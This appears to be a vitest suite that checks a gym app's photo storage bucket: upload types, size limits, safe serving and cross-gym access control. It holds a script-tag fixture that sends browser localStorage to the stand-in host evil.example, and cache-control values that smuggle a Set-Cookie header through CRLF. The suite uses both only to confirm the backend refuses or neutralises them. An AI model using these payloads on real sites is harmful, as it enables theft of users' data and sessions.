import { readdirSync } from 'node:fs';
import { request as httpRequest, type IncomingHttpHeaders } from 'node:http';
import path from 'node:path';
import type { SupabaseClient } from '@supabase/supabase-js';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startLocalBackend, temporaryDataDir, type LocalBackend } from '../src/testing';
import { newClient } from './clients';
import { buildWorld, createTrainer, PASSWORD, type World } from './world';

// Member photos in the bucket "member-photos": uploads as the app makes them, what the bucket
// takes and how it serves what it holds, its size limit, and who may see, overwrite or remove
// what, tried as a hostile owner or trainer of another gym would try it.

let backend: LocalBackend;
let data: ReturnType<typeof temporaryDataDir>;
let world: World;
let trainerB1: SupabaseClient;
let sequence = 0;

const BUCKET = 'member-photos';
const SIZE_LIMIT = 10 * 1024 * 1024;
const JPEG = new Uint8Array([0xff, 0xd8, 0xff, 0xe0, 1, 2, 3, 4]);
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 9, 9]);
const SCRIPT: Uint8Array<ArrayBuffer> = new TextEncoder().encode('<script>fetch("https://evil.example/?" + JSON.stringify(localStorage))</script>');
const objectName = (ext = 'jpg') => `${Date.now()}_${sequence++}.${ext}`;

beforeAll(async () => {
  data = temporaryDataDir();
  backend = await startLocalBackend({ dataDir: data.dir });
  world = await buildWorld(backend);
  trainerB1 = (await createTrainer(backend, world.ownerB, world.gyms.B1.id, 'Trainer B1')).client;
});
afterAll(async () => {
  await backend?.stop();
  data?.remove();
});

const upload = (client = world.trainerA1, name = objectName(), bytes = JPEG, upsert = true) =>
  client.storage.from(BUCKET).upload(name, bytes, { contentType: 'image/jpeg', cacheControl: '3600', upsert });

const publicUrl = (name: string) => world.anon.storage.from(BUCKET).getPublicUrl(name).data.publicUrl;

async function publicBytes(name: string): Promise<{ status: number; type: string | null; cache: string | null; bytes: Uint8Array }> {
  const response = await fetch(publicUrl(name));
  return {
    status: response.status,
    type: response.headers.get('content-type'),
    cache: response.headers.get('cache-control'),
    bytes: new Uint8Array(await response.arrayBuffer()),
  };
}

const storedObjects = (name: string) => backend.sql('select name from storage.objects where bucket_id = $1 and name = $2', [BUCKET, name]);
const filesIn = (folder: 'objects' | 'incoming') => readdirSync(path.join(data.dir, 'storage', folder));

/** Sets a member's photo as the app does, through REST as `client`. */
const setPhoto = (client: SupabaseClient, memberId: string, url: string | null) =>
  client.from('members').update({ photo_url: url }).eq('id', memberId);

const photoOf = async (memberId: string) => (await backend.sql<{ photo_url: string | null }>('select photo_url from members where id = $1', [memberId]))[0].photo_url;

/** A raw request whose body is never sent: only an answer given before reading the body arrives. */
function answerWithoutBody(url: string, headers: Record<string, string>): Promise<{ status: number; body: Record<string, unknown> }> {
  return new Promise((resolve, reject) => {
    const sent = httpRequest(url, { method: 'POST', headers });
    sent.on('error', reject);
    sent.on('response', (response) => {
      let text = '';
      response.on('data', (chunk: Buffer) => (text += chunk.toString()));
      response.on('end', () => {
        resolve({ status: response.statusCode ?? 0, body: JSON.parse(text) as Record<string, unknown> });
        sent.destroy();
      });
    });
    sent.flushHeaders();
  });
}

/** A raw upload sent in chunks without a declared length. */
function chunkedUpload(url: string, headers: Record<string, string>, size: number): Promise<{ status: number; headers: IncomingHttpHeaders; body: string }> {
  return new Promise((resolve, reject) => {
    const sent = httpRequest(url, { method: 'POST', headers: { ...headers, 'Transfer-Encoding': 'chunked' } });
    sent.on('error', reject);
    sent.on('response', (response) => {
      let text = '';
      response.on('data', (chunk: Buffer) => (text += chunk.toString()));
      response.on('end', () => resolve({ status: response.statusCode ?? 0, headers: response.headers, body: text }));
    });
    const chunk = Buffer.alloc(256 * 1024, 0xff);
    for (let sentBytes = 0; sentBytes < size; sentBytes += chunk.length) sent.write(chunk.subarray(0, Math.min(chunk.length, size - sentBytes)));
    sent.end();
  });
}

async function authHeaders(client: SupabaseClient): Promise<Record<string, string>> {
  const token = (await client.auth.getSession()).data.session?.access_token ?? backend.publishableKey;
  return { apikey: backend.publishableKey, Authorization: `Bearer ${token}` };
}

describe('uploads and public reads', () => {
  it('stores the bytes with their content type and serves them at the public URL without a key', async () => {
    const name = objectName();
    const { data: stored, error } = await upload(world.trainerA1, name);
    expect(error).toBeNull();
    expect(stored).toMatchObject({ path: name, fullPath: `${BUCKET}/${name}` });
    expect(await publicBytes(name)).toEqual({ status: 200, type: 'image/jpeg', cache: 'max-age=3600', bytes: JPEG });
    const [row] = await backend.sql('select owner, owner_id, metadata from storage.objects where name = $1', [name]);
    expect(row).toMatchObject({ owner: world.ids.trainerA1, owner_id: world.ids.trainerA1 });
    expect(row.metadata).toMatchObject({ mimetype: 'image/jpeg', size: JPEG.length, cacheControl: 'max-age=3600' });
  });

  it('accepts a Blob, which supabase-js sends as multipart form data', async () => {
    const name = objectName('png');
    const { error } = await world.ownerA.storage.from(BUCKET).upload(name, new Blob([PNG], { type: 'image/png' }), { cacheControl: '3600', upsert: true });
    expect(error).toBeNull();
    expect(await publicBytes(name)).toMatchObject({ status: 200, type: 'image/png', bytes: PNG });
  });

  it('overwrites with x-upsert and refuses a duplicate without it', async () => {
    const name = objectName();
    await upload(world.trainerA1, name);
    const duplicate = await upload(world.trainerA1, name, PNG, false);
    expect(duplicate.error).toMatchObject({ statusCode: '409', message: 'The resource already exists' });
    expect((await publicBytes(name)).bytes).toEqual(JPEG);
    expect((await upload(world.trainerA1, name, PNG, true)).error).toBeNull();
    expect((await publicBytes(name)).bytes).toEqual(PNG);
  });

  it('answers a missing object and a missing bucket with storage errors', async () => {
    expect((await publicBytes('no-such-object.jpg')).status).toBe(400);
    const missingBucket = await world.ownerA.storage.from('no-bucket').upload(objectName(), JPEG, { contentType: 'image/jpeg' });
    expect(missingBucket.error).toMatchObject({ statusCode: '404', message: 'Bucket not found' });
  });

  it('refuses an upload by an anonymous caller', async () => {
    const name = objectName();
    const { error } = await upload(world.anon, name);
    expect(error).toMatchObject({ statusCode: '403' });
    expect(await storedObjects(name)).toEqual([]);
  });

  it('removes listed objects with their files and leaves out names that are missing', async () => {
    const name = objectName();
    await upload(world.ownerA, name);
    const { data: removed, error } = await world.ownerA.storage.from(BUCKET).remove([name, 'never-uploaded.jpg']);
    expect(error).toBeNull();
    expect(removed!.map((object) => object.name)).toEqual([name]);
    expect((await publicBytes(name)).status).toBe(400);
  });
});

describe('what the photo bucket takes, and how it serves it', () => {
  const ACCEPTED = ['image/jpeg', 'image/jpg', 'image/png', 'image/webp', 'image/gif', 'image/heic'];
  const REFUSED = [
    'text/html', 'image/svg+xml', 'application/xhtml+xml', 'text/xml', 'application/xml', 'text/javascript',
    'application/octet-stream', 'text/plain;charset=UTF-8', 'text/html; charset=utf-8',
  ];
  const FORMS = ['raw bytes', 'a multipart file part'] as const;
  const send = (form: (typeof FORMS)[number], name: string, type: string, bytes: Uint8Array<ArrayBuffer>) =>
    form === 'raw bytes'
      ? world.trainerA1.storage.from(BUCKET).upload(name, bytes, { contentType: type, cacheControl: '3600', upsert: true })
      : world.trainerA1.storage.from(BUCKET).upload(name, new Blob([bytes], { type }), { cacheControl: '3600', upsert: true });

  it.each(FORMS.flatMap((form) => ACCEPTED.map((type) => ({ form, type }))))('takes $type as $form and serves it as that picture', async ({ form, type }) => {
    const name = objectName('img');
    expect((await send(form, name, type, JPEG)).error).toBeNull();
    const response = await fetch(publicUrl(name));
    expect(response.status).toBe(200);
    expect(response.headers.get('content-type')).toBe(type);
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
    expect(response.headers.get('content-disposition')).toBeNull();
  });

  it.each(FORMS.flatMap((form) => REFUSED.map((type) => ({ form, type }))))('refuses $type as $form and stores nothing', async ({ form, type }) => {
    const name = objectName('html');
    const { error } = await send(form, name, type, SCRIPT);
    expect(error).toMatchObject({ statusCode: '415' });
    expect(error!.message.toLowerCase()).toBe(`mime type ${type} is not supported`.toLowerCase());
    expect(await storedObjects(name)).toEqual([]);
    expect((await publicBytes(name)).status).toBe(400);
    expect(filesIn('incoming')).toEqual([]);
  });

  it('serves script bytes labelled as a picture as that picture, which a browser does not sniff', async () => {
    const name = objectName('png');
    expect((await send('a multipart file part', name, 'image/png', SCRIPT)).error).toBeNull();
    const response = await fetch(publicUrl(name));
    expect(response.headers.get('content-type')).toBe('image/png');
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
  });

  it.each(['text/html', 'image/svg+xml', 'application/xhtml+xml', 'text/javascript', 'TEXT/HTML; charset=utf-8', 'image/png, text/html', ''])(
    'serves an object stored earlier as %o as a download, never as a page',
    async (storedType) => {
      const name = objectName('html');
      await upload(world.trainerA1, name, SCRIPT);
      await backend.sql(`update storage.objects set metadata = jsonb_set(metadata, '{mimetype}', to_jsonb($2::text)) where name = $1`, [name, storedType]);
      for (const url of [publicUrl(name), `${publicUrl(name)}?download`]) {
        const response = await fetch(url);
        expect(response.status).toBe(200);
        expect(response.headers.get('content-type')).toBe('application/octet-stream');
        expect(response.headers.get('content-disposition')).toMatch(/^attachment; filename=/);
        expect(response.headers.get('x-content-type-options')).toBe('nosniff');
      }
    },
  );
});

describe('size limit', () => {
  const objectUrl = (name: string) => `${backend.url}/storage/v1/object/${BUCKET}/${name}`;
  const TOO_LARGE = { statusCode: '413', code: 'EntityTooLarge', error: 'Payload too large', message: 'The object exceeded the maximum allowed size' };

  it('takes an object of exactly the limit and refuses one byte more with 413, storing nothing', async () => {
    const name = objectName();
    expect((await upload(world.trainerA1, name, new Uint8Array(SIZE_LIMIT))).error).toBeNull();
    const over = objectName();
    const { error } = await upload(world.trainerA1, over, new Uint8Array(SIZE_LIMIT + 1));
    expect(error).toMatchObject({ status: 413, statusCode: '413', message: TOO_LARGE.message });
    const blob = await world.trainerA1.storage.from(BUCKET).upload(over, new Blob([new Uint8Array(SIZE_LIMIT + 1)], { type: 'image/jpeg' }));
    expect(blob.error).toMatchObject({ status: 413, statusCode: '413' });
    expect(await storedObjects(over)).toEqual([]);
    expect(filesIn('incoming')).toEqual([]);
  });

  it('answers a declared size over the limit before the body is sent', async () => {
    const headers = { ...(await authHeaders(world.trainerA1)), 'Content-Type': 'image/jpeg', 'Content-Length': String(60 * 1024 * 1024) };
    expect(await answerWithoutBody(objectUrl(objectName()), headers)).toEqual({ status: 413, body: TOO_LARGE });
  });

  it.each([
    ['an anonymous caller', () => world.anon],
    ['a signed-in account without a profile', async () => {
      const client = newClient(backend);
      await client.auth.signUp({ email: `no.profile.${Date.now()}@example.com`, password: PASSWORD });
      return client;
    }],
  ])('refuses %s before the body is sent', async (_label, client) => {
    const headers = { ...(await authHeaders(await client())), 'Content-Type': 'image/jpeg', 'Content-Length': '1000000' };
    const answer = await answerWithoutBody(objectUrl(objectName()), headers);
    expect(answer).toMatchObject({ status: 400, body: { statusCode: '403' } });
  });

  it('refuses a refused type before the body is sent', async () => {
    const headers = { ...(await authHeaders(world.trainerA1)), 'Content-Type': 'text/html', 'Content-Length': '1000' };
    expect(await answerWithoutBody(objectUrl(objectName()), headers)).toMatchObject({ status: 400, body: { statusCode: '415' } });
  });

  it('stops reading a body without a declared length at the limit', async () => {
    const name = objectName();
    const answer = await chunkedUpload(objectUrl(name), { ...(await authHeaders(world.trainerA1)), 'Content-Type': 'image/jpeg' }, SIZE_LIMIT + 300_000);
    expect(answer.status).toBe(413);
    expect(JSON.parse(answer.body)).toEqual(TOO_LARGE);
    expect(await storedObjects(name)).toEqual([]);
    expect(filesIn('incoming')).toEqual([]);
  });
  it.each([
    ['a listing', 'POST', `/object/list/${BUCKET}`],
    ['a removal', 'DELETE', `/object/${BUCKET}`],
  ])('answers %s with a body over a megabyte with 413', async (_label, method, route) => {
    const response = await fetch(`${backend.url}/storage/v1${route}`, {
      method, headers: { ...(await authHeaders(world.ownerA)), 'Content-Type': 'application/json' }, body: JSON.stringify({ prefixes: ['x'.repeat(2 * 1024 * 1024)] }),
    });
    expect(response.status).toBe(413);
    expect(await response.json()).toMatchObject({ statusCode: '413', error: 'Payload too large' });
  });
});

describe('cache control', () => {
  it.each(['3600\r\nSet-Cookie: session=stolen', '3600\n', 'max-age=3600\u0000'])('refuses a multipart cacheControl of %o and stores nothing', async (cacheControl) => {
    const name = objectName();
    const { error } = await world.trainerA1.storage.from(BUCKET).upload(name, new Blob([JPEG], { type: 'image/jpeg' }), { cacheControl, upsert: true });
    expect(error).toMatchObject({ statusCode: '400', message: 'cacheControl must be printable text without line breaks' });
    expect(await storedObjects(name)).toEqual([]);
  });

  it('still serves an object whose stored cache control holds a line break', async () => {
    const name = objectName();
    await upload(world.trainerA1, name);
    await backend.sql(`update storage.objects set metadata = jsonb_set(metadata, '{cacheControl}', '"3600\\r\\nX-Evil: 1"') where name = $1`, [name]);
    const response = await fetch(publicUrl(name));
    expect(response.status).toBe(200);
    expect(response.headers.get('x-evil')).toBeNull();
    expect(new Uint8Array(await response.arrayBuffer())).toEqual(JPEG);
  });
});

describe('who manages a photo', () => {
  type Caller = 'ownerA' | 'trainerA1' | 'trainerA2' | 'ownerB' | 'unlinkedTrainer';

  async function listed(caller: Caller, name: string): Promise<boolean> {
    const { data: entries, error } = await world[caller].storage.from(BUCKET).list('', { search: name, limit: 1000 });
    expect(error).toBeNull();
    return entries!.some((entry) => entry.name === name);
  }

  it.each<[string, Caller, boolean]>([
    ['the uploader', 'trainerA1', true],
    ['the owner of the same gym', 'ownerA', false],
    ['a trainer of another gym', 'trainerA2', false],
    ['another owner', 'ownerB', false],
  ])('a photo no member uses yet: %s may list, overwrite and remove it: %s', async (_label, caller, allowed) => {
    const name = objectName();
    await upload(world.trainerA1, name);
    expect(await listed(caller, name)).toBe(allowed);
    const overwrite = await upload(world[caller], name, PNG, true);
    expect(overwrite.error === null).toBe(allowed);
    expect((await publicBytes(name)).bytes).toEqual(allowed ? PNG : JPEG);
    const removed = await world[caller].storage.from(BUCKET).remove([name]);
    expect(removed.data?.length ?? 0).toBe(allowed ? 1 : 0);
    expect((await publicBytes(name)).status).toBe(allowed ? 400 : 200);
  });

  it.each<[string, Caller, boolean]>([
    ['the owner of the gym', 'ownerA', true],
    ['a trainer of the gym', 'trainerA1', true],
    ['a trainer of another gym of the same owner', 'trainerA2', false],
    ['another owner', 'ownerB', false],
    ['a trainer linked to no gym', 'unlinkedTrainer', false],
  ])("a member's photo in gym A1: %s may list, overwrite and remove it: %s", async (_label, caller, allowed) => {
    const name = objectName();
    await upload(world.trainerA1, name);
    expect((await setPhoto(world.ownerA, world.gyms.A1.memberId, publicUrl(name))).error).toBeNull();
    expect(await listed(caller, name)).toBe(allowed);
    const overwrite = await upload(world[caller], name, PNG, true);
    expect(overwrite.error === null).toBe(allowed);
    if (!allowed) expect(overwrite.error).toMatchObject({ statusCode: '403' });
    expect((await publicBytes(name)).bytes).toEqual(allowed ? PNG : JPEG);
    const removed = await world[caller].storage.from(BUCKET).remove([name]);
    expect(removed.error).toBeNull();
    expect(removed.data?.length ?? 0).toBe(allowed ? 1 : 0);
    expect((await publicBytes(name)).status).toBe(allowed ? 400 : 200);
  });
});

describe("taking over another gym's photo", () => {
  // The attacker's own member, which the attacker may edit, and gym A1's photo they aim at.
  const ATTACKERS = [
    { label: 'the owner of another business', client: () => world.ownerB, memberId: () => world.gyms.B1.memberId, gymId: () => world.gyms.B1.id },
    { label: 'a trainer of another business', client: () => trainerB1, memberId: () => world.gyms.B1.memberId, gymId: () => world.gyms.B1.id },
    { label: 'a trainer of another gym of the same owner', client: () => world.trainerA2, memberId: () => world.gyms.A2.memberId, gymId: () => world.gyms.A2.id },
  ];
  const STAGES = [
    { stage: 'just uploaded', usedByA1: false },
    { stage: "used by A1's member", usedByA1: true },
  ];
  const CASES = ATTACKERS.flatMap((attacker) => STAGES.map((stage) => ({ ...attacker, ...stage })));

  it.each(CASES)('$label cannot point a member at a photo of gym A1 $stage, nor then change or lock it', async ({ client, memberId, gymId, usedByA1 }) => {
    const name = objectName();
    await upload(world.trainerA1, name);
    if (usedByA1) expect((await setPhoto(world.ownerA, world.gyms.A1.memberId, publicUrl(name))).error).toBeNull();
    const attackerPhoto = await photoOf(memberId());

    for (const url of [publicUrl(name), `https://elsewhere.example/any/${name}`]) {
      const pointed = await setPhoto(client(), memberId(), url);
      expect(pointed.error).toMatchObject({ code: '42501', message: "A member's photo must be one uploaded by staff of the member's gym" });
      const added = await client().from('members').insert({ gym_id: gymId(), name: `Decoy ${name}`, phone: '9000000000', photo_url: url });
      expect(added.error?.code).toBe('42501');
    }
    expect(await photoOf(memberId())).toBe(attackerPhoto);
    expect(await backend.sql('select 1 from members where name = $1', [`Decoy ${name}`])).toEqual([]);

    expect((await upload(client(), name, PNG, true)).error).toMatchObject({ statusCode: '403' });
    expect((await client().storage.from(BUCKET).remove([name])).data).toEqual([]);
    expect(await publicBytes(name)).toMatchObject({ status: 200, bytes: JPEG });
    // Gym A1 is not locked out of its own photo.
    expect((await upload(usedByA1 ? world.ownerA : world.trainerA1, name, PNG, true)).error).toBeNull();
    expect((await publicBytes(name)).bytes).toEqual(PNG);
  });

  it.each([
    ['nobody uses yet', false],
    ["a member of gym A2 uses", true],
  ])("keeps a trainer of gym A1 from pointing a member at an owner's photo that %s, which may be meant for gym A2", async (_stage, usedByA2) => {
    const name = objectName();
    await upload(world.ownerA, name);
    if (usedByA2) expect((await setPhoto(world.ownerA, world.gyms.A2.memberId, publicUrl(name))).error).toBeNull();
    const before = await photoOf(world.gyms.A1.memberId);
    const pointed = await setPhoto(world.trainerA1, world.gyms.A1.memberId, publicUrl(name));
    expect(pointed.error).toMatchObject({ code: '42501', message: 'This photo may belong to a gym you do not work in' });
    expect(await photoOf(world.gyms.A1.memberId)).toBe(before);
    // Gym A2's staff still manage it, and its uploader still gives it to whichever member it was for.
    if (usedByA2) expect((await upload(world.trainerA2, name, PNG, true)).error).toBeNull();
    else expect((await setPhoto(world.ownerA, world.gyms.A2.memberId, publicUrl(name))).error).toBeNull();
    expect(await photoOf(world.gyms.A2.memberId)).toBe(publicUrl(name));
  });

  it("lets staff point their own gym's members at their own photos, and keep them when editing", async () => {
    const name = objectName();
    await upload(world.trainerA1, name);
    const added = await world.trainerA1.from('members').insert({ gym_id: world.gyms.A1.id, name: `With photo ${name}`, phone: '9000000001', photo_url: publicUrl(name) }).select('id').single();
    expect(added.error).toBeNull();
    // The trainer leaves the gym; the owner edits the member, writing the photo back unchanged.
    await backend.sql('delete from gym_trainers where trainer_id = $1 and gym_id = $2', [world.ids.trainerA1, world.gyms.A1.id]);
    try {
      const edited = await world.ownerA.from('members').update({ name: 'Renamed', photo_url: publicUrl(name) }).eq('id', added.data!.id);
      expect(edited.error).toBeNull();
    } finally {
      await backend.sql('insert into gym_trainers (gym_id, trainer_id) values ($1, $2)', [world.gyms.A1.id, world.ids.trainerA1]);
    }
  });

  it("lists to each caller only the objects they may manage", async () => {
    const token = `9${Date.now()}`;
    const unused = `${token}_1.jpg`;
    const usedInA1 = `${token}_2.jpg`;
    const usedInB1 = `${token}_3.jpg`;
    await upload(world.trainerA1, unused);
    await upload(world.trainerA1, usedInA1);
    await upload(world.ownerB, usedInB1);
    const member = await world.ownerA.from('members').insert({ gym_id: world.gyms.A1.id, name: 'Listed', phone: '9000000002', photo_url: publicUrl(usedInA1) });
    expect(member.error).toBeNull();
    const memberB = await world.ownerB.from('members').insert({ gym_id: world.gyms.B1.id, name: 'Listed B', phone: '9000000003', photo_url: publicUrl(usedInB1) });
    expect(memberB.error).toBeNull();

    const visible = async (client: SupabaseClient) => {
      const { data: entries } = await client.storage.from(BUCKET).list('', { search: token, limit: 1000 });
      return (entries ?? []).map((entry) => entry.name).sort();
    };
    expect(await visible(world.trainerA1)).toEqual([unused, usedInA1]);
    expect(await visible(world.ownerA)).toEqual([usedInA1]);
    expect(await visible(world.trainerA2)).toEqual([]);
    expect(await visible(world.ownerB)).toEqual([usedInB1]);
    expect(await visible(trainerB1)).toEqual([usedInB1]);
    expect(await visible(world.unlinkedTrainer)).toEqual([]);
  });
});

// Last, after every upload, overwrite, removal and refusal above.
describe('object files', () => {
  it('keeps exactly one file per stored object, outside the database, and no leftovers', async () => {
    const versions = await backend.sql<{ version: string }>('select version from storage.objects');
    expect(filesIn('objects').sort()).toEqual(versions.map((row) => row.version).sort());
    expect(filesIn('incoming')).toEqual([]);
    const columns = await backend.sql(`select 1 from information_schema.columns where data_type = 'bytea' and table_schema in ('storage', 'local_backend')`);
    expect(columns).toEqual([]);
  });
});
